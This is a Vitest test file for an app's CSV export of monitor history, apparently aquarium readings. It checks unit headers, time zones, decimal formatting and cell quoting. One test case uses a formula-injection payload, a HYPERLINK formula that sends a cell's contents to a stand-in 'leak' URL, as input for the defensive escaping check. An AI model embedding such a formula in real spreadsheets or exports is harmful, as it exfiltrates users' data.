import { describe, expect, it } from 'vitest';
import { parse } from 'csv-parse/sync';
import {
  csvLines,
  monitorsTable,
  plainValue,
  rangeHead,
  textCell,
} from '../../../src/app/history-screen/csv';
import { rangeFile } from '../../../src/app/history-screen/history-export';
import { cultureOf } from '../../translate/culture-fixture';
import { entry } from './fixture';

describe('the CSV of the exports', () => {
  const entries = [
    entry(0, { temperature: [25, 0, 1], ph: [8.1] }),
    entry(30, { temperature: [26.5, 1, -1] }, { water: 1 }),
    entry(45, { ph: [7.9, -1, 0] }, { id: '9' }),
  ];

  it('writes one measurement of the range in °F and in the shown zone', () => {
    // Fahrenheit chosen, and the phone's zone at UTC+2 shown.
    const file = rangeFile(entries.slice(0, 2), '7', 'temperature', new Map(), {
      culture: cultureOf('default', { temperature: 'f' }),
      zone: { atPhoneOffset: true, phoneOffsetSeconds: 2 * 3600 },
    });
    expect((file.data as string).split('\r\n')).toEqual([
      'time_utc,time_shown,value (°F),status,trend',
      '2024-06-01T10:00:00.000Z,2024-06-01T12:00:00+02:00,77.0,0,1',
      '2024-06-01T10:30:00.000Z,2024-06-01T12:30:00+02:00,79.7,1,-1',
      '',
    ]);
  });

  it('writes every measurement of a monitor with its id, and the monitors with their titles, quoted when needed', () => {
    expect(
      monitorsTable([
        { id: '7', title: 'Reef, "big"' },
        { id: '9', title: 'Nano' },
      ]),
    ).toBe('monitor,title\r\n7,"Reef, ""big"""\r\n9,Nano\r\n\r\n');
    expect(
      csvLines(entries.slice(0, 2), { offsetMinutes: -330, culture: cultureOf('default') }).split(
        '\r\n',
      ),
    ).toEqual([
      '7,temperature,2024-06-01T10:00:00.000Z,2024-06-01T04:30:00-05:30,25.0,0,1',
      '7,ph,2024-06-01T10:00:00.000Z,2024-06-01T04:30:00-05:30,8.10,0,0',
      '7,temperature,2024-06-01T10:30:00.000Z,2024-06-01T05:00:00-05:30,26.5,1,-1',
      '',
    ]);
  });

  // Read back by a CSV parser, with one leading apostrophe stripped, a text is itself.
  it.each([
    [
      '=HYPERLINK("http://x.test/?leak="&A2,"Open")',
      `"'=HYPERLINK(""http://x.test/?leak=""&A2,""Open"")"`,
    ],
    ['+41 79', "'+41 79"],
    ['-5', "'-5"],
    ['@me', "'@me"],
    ['\tTab', "'\tTab"],
    ['\rline', `"'\rline"`],
    ["'quoted", "''quoted"],
    ['a "quote"', '"a ""quote"""'],
    ['two\r\nlines', '"two\r\nlines"'],
    ['Reef 1=2', 'Reef 1=2'],
    ['', ''],
  ])('writes the text %j as %j', (text, cell) => {
    expect(textCell(text)).toBe(cell);
    const read = (parse(cell + ',end\r\n') as string[][])[0]![0]!;
    expect(read.replace(/^'(?=[=+\-@\t\r'])/, '')).toBe(text);
  });

  it.each([
    ['temperature', 77, '77.0'],
    ['temperature', -12.46, '-12.5'],
    ['ph', 8.1, '8.10'],
    ['nh3', 0.0254, '0.025'],
    ['light', 85.4, '85'],
    ['lux', 11_600, '11600.0'],
    ['o2', 7.256, '7.26'],
    ['kelvin', 15_360.25, '15360.25'],
    ['ph', null, ''],
  ])("writes %s %s as %s: the card's decimals, no grouping, a point", (key, value, text) => {
    expect(plainValue(key, value)).toBe(text);
  });

  it.each([
    ['temperature', cultureOf('default', { temperature: 'f' }), 'value (°F)'],
    ['temperature', cultureOf('de_DE'), 'value (°C)'],
    ['nh3', cultureOf('de_DE'), 'value (mg/l)'],
    ['lux', cultureOf('default'), 'value (lux)'],
    ['ph', cultureOf('default'), 'value'],
  ])('names the unit of %s in the header', (key, culture, value) => {
    expect(rangeHead(key, culture)).toBe(`time_utc,time_shown,${value},status,trend\r\n`);
  });
});
